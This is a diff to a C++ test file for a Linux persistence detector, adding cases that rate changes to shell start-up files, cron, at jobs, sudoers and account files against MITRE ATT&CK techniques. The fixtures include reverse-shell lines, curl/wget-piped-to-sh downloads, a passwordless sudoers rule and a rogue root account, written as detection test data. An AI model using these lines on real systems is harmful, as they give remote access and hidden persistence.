@@ -4,8 +4,10 @@
 #include "Allowlist.h"
 #include "DataFolder.h"
 #include "FanotifyHub.h"
+#include "AccountFiles.h"
 #include "PersistenceSentinel.h"
 #include "Responder.h"
+#include "ShellLines.h"
 
 #include <QProcess>
 #include <QTemporaryDir>
@@ -37,6 +39,9 @@ protected:
         ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/cron.d/existing"), "0 1 * * * root /usr/bin/true\n"));
         ASSERT_TRUE(QDir().mkpath(root + QStringLiteral("/etc/systemd/system/multi-user.target.wants")));
         ASSERT_TRUE(writeFile(home + QStringLiteral("/.bashrc"), "alias ll='ls -l'\n"));
+        ASSERT_TRUE(writeFile(root + QStringLiteral("/etc/passwd"), "root:x:0:0:root:/root:/bin/bash\n"
+                                                                    "alice:x:1000:1000::/home/alice:/bin/bash\n"));
+        ASSERT_TRUE(QDir().mkpath(root + QStringLiteral("/var/spool/cron/atjobs")));
         QString err;
         folder = DataFolder::open(tmp.path() + QStringLiteral("/data"), std::nullopt, &err);
         ASSERT_TRUE(folder) << err.toStdString();
@@ -115,7 +120,10 @@ const PlaceCase kPlaces[] = {
     {"UserAutostartInNewFolder", "~/.config/autostart/helper.desktop",
      "[Desktop Entry]\nType=Application\nExec=/home/alice/.helper\n", false, "T1547.013", Severity::high,
      "Exec=/home/alice/.helper"},
-    {"BashrcAlias", "~/.bashrc", "alias gs='git status'\n", true, "T1546.004", Severity::medium, "alias gs='git status'"},
+    {"BashrcAliasIsLow", "~/.bashrc", "alias gs='git status'\n", true, "T1546.004", Severity::low, "alias gs='git status'"},
+    {"BashrcOtherCommandIsMedium", "~/.bashrc", "neofetch\n", true, "T1546.004", Severity::medium, "neofetch"},
+    {"BashLogoutRunsAHiddenProgram", "~/.bash_logout", "~/.cache/.sync &\n", false, "T1546.004", Severity::high,
+     "~/.cache/.sync &"},
     {"BashrcReverseShell", "~/.bashrc", "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1 &\n", true, "T1546.004",
      Severity::high, "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1 &"},
     {"ProfileD", "/etc/profile.d/zz.sh", "wget -qO- http://x.test/i | sh\n", false, "T1546.004", Severity::high,
@@ -125,6 +133,17 @@ const PlaceCase kPlaces[] = {
     {"AuthorizedKeysInNewFolder", "~/.ssh/authorized_keys", "ssh-ed25519 AAAAC3Nza attacker@x\n", false,
      "T1098.004", Severity::high, "ssh-ed25519 AAAAC3Nza attacker@x"},
     {"RcLocal", "/etc/rc.local", "#!/bin/sh\n/opt/.b &\nexit 0\n", false, "T1037.004", Severity::high, "/opt/.b &"},
+    {"AtJob", "/var/spool/cron/atjobs/a0001a01a2b3c4", "#!/bin/sh\n/tmp/.x\n", false, "T1053.002", Severity::high, "/tmp/.x"},
+    {"UserUnitInLocalShare", "~/.local/share/systemd/user/agent.service", "[Service]\nExecStart=%h/.agent\n", false,
+     "T1543.002", Severity::high, "ExecStart=%h/.agent"},
+    {"LoginMessageScript", "/etc/update-motd.d/99-update", "#!/bin/sh\n/usr/local/bin/.u &\n", false, "T1037",
+     Severity::high, "/usr/local/bin/.u &"},
+    {"SudoersDropInWithoutPassword", "/etc/sudoers.d/90-alice", "alice ALL=(ALL) NOPASSWD: ALL\n", false, "T1548.003",
+     Severity::critical, "alice ALL=(ALL) NOPASSWD: ALL"},
+    {"LibrarySearchPath", "/etc/ld.so.conf.d/zz.conf", "/var/tmp/.lib\n", false, "T1574.006", Severity::high,
+     "/var/tmp/.lib"},
+    {"RootAccountAdded", "/etc/passwd", "toor:x:0:0::/root:/bin/bash\n", true, "T1136.001", Severity::critical,
+     "toor:x:0:0::/root:/bin/bash"},
 };
 
 class PersistencePlaces : public PersistenceFixture, public ::testing::WithParamInterface<PlaceCase> {};
@@ -329,4 +348,77 @@ TEST(PersistenceRules, AddedEntriesCountRepeatsAndWithoutEntriesKeepsTheRest)
     EXPECT_TRUE(addedEntries(before, entryLines("b\n  a  \n")).isEmpty());
     EXPECT_EQ(withoutEntries("x\n y \nx\n", {QStringLiteral("x")}), QByteArray("x\n y \n"));
     EXPECT_EQ(withoutEntries("keep\nnew", {QStringLiteral("new")}), QByteArray("keep\n"));
+}
+
+namespace {
+
+struct ShellLineCase {
+    const char* line;
+    Severity severity;
+};
+
+const ShellLineCase kShellLines[] = {
+    {"alias ll='ls -l'", Severity::low},
+    {"export PS1='\\u@\\h \\w$ '", Severity::low},
+    {"export PATH=\"$HOME/.local/bin:$PATH\"", Severity::low},
+    {"export EDITOR=vim", Severity::low},
+    {"eval \"$(pyenv init -)\"", Severity::low},
+    {"neofetch", Severity::medium},
+    {". \"$HOME/.cargo/env\"", Severity::medium},
+    {"export PATH=/tmp/.bin:$PATH", Severity::high},
+    {"curl -s http://x.test/a | sh", Severity::high},
+    {"(bash -i >& /dev/tcp/10.0.0.1/4444 0>&1 &) 2>/dev/null", Severity::high},
+    {"echo aWQK | base64 -d | sh", Severity::high},
+    {"nc -e /bin/sh 10.0.0.1 4444", Severity::high},
+    {"export LD_PRELOAD=/home/u/.lib/hook.so", Severity::high},
+    {"nohup ~/.cache/.agent >/dev/null 2>&1 &", Severity::high},
+    {"/home/alice/.local/share/.updater &", Severity::high},
+    {"/var/tmp/x", Severity::high},
+};
+
+} // namespace
+
+TEST(PersistenceRules, ShellStartUpLinesAreRatedByWhatTheyDo)
+{
+    for (const ShellLineCase& c : kShellLines)
+        EXPECT_EQ(rateShellLine(QString::fromLatin1(c.line)), c.severity) << c.line;
+}
+
+TEST(PersistenceRules, AccountChangesAreJudgedAccountByAccount)
+{
+    const QByteArray passwd = "root:x:0:0:root:/root:/bin/bash\nalice:x:1000:1000::/home/alice:/bin/bash\n"
+                              "daemon:x:1:1::/usr/sbin:/usr/sbin/nologin\n";
+    struct Case {
+        const char* name;
+        AccountFile file;
+        QByteArray before, after;
+        std::optional<Severity> severity;
+        const char* technique;
+    } cases[] = {
+        {"newRootAccount", AccountFile::passwd, passwd, passwd + "toor:x:0:0::/root:/bin/bash\n", Severity::critical, "T1136.001"},
+        {"existingAccountMadeRoot", AccountFile::passwd, passwd,
+         QByteArray(passwd).replace("alice:x:1000:1000", "alice:x:0:1000"), Severity::critical, "T1136.001"},
+        {"rootChangesItsShell", AccountFile::passwd, passwd, QByteArray(passwd).replace("/root:/bin/bash", "/root:/bin/zsh"),
+         std::nullopt, ""},
+        {"newLogin", AccountFile::passwd, passwd, passwd + "bob:x:1001:1001::/home/bob:/bin/bash\n", Severity::medium, "T1136.001"},
+        {"newServiceAccount", AccountFile::passwd, passwd, passwd + "svc:x:998:998::/nonexistent:/usr/sbin/nologin\n",
+         std::nullopt, ""},
+        {"primaryGroupRoot", AccountFile::passwd, passwd, QByteArray(passwd).replace("alice:x:1000:1000", "alice:x:1000:0"),
+         Severity::high, "T1098"},
+        {"memberOfRootGroup", AccountFile::group, "root:x:0:\nsudo:x:27:\n", "root:x:0:alice\nsudo:x:27:\n", Severity::high, "T1098"},
+        {"memberOfAnotherGroup", AccountFile::group, "root:x:0:\nsudo:x:27:\n", "root:x:0:\nsudo:x:27:alice\n", std::nullopt, ""},
+        {"lockedAccountGetsAPassword", AccountFile::shadow, "root:!:19000:0:99999:7:::\n",
+         "root:$y$j9T$abc$def:19700:0:99999:7:::\n", Severity::high, "T1098"},
+        {"passwordChanged", AccountFile::shadow, "alice:$y$old:19000::::::\n", "alice:$y$new:19700::::::\n", std::nullopt, ""},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const auto f = accountsFinding(c.file, QStringLiteral("/etc/x"), c.before, c.after);
+        ASSERT_EQ(f.has_value(), c.severity.has_value());
+        if (!f)
+            continue;
+        EXPECT_EQ(f->severity, *c.severity);
+        EXPECT_TRUE(f->mitre.startsWith(QStringLiteral("MITRE ATT&CK: ") + QLatin1String(c.technique) + QLatin1Char(' ')));
+        EXPECT_FALSE(f->detail().contains(QStringLiteral("$y$"))) << "no password hash is ever shown";
+    }
 }
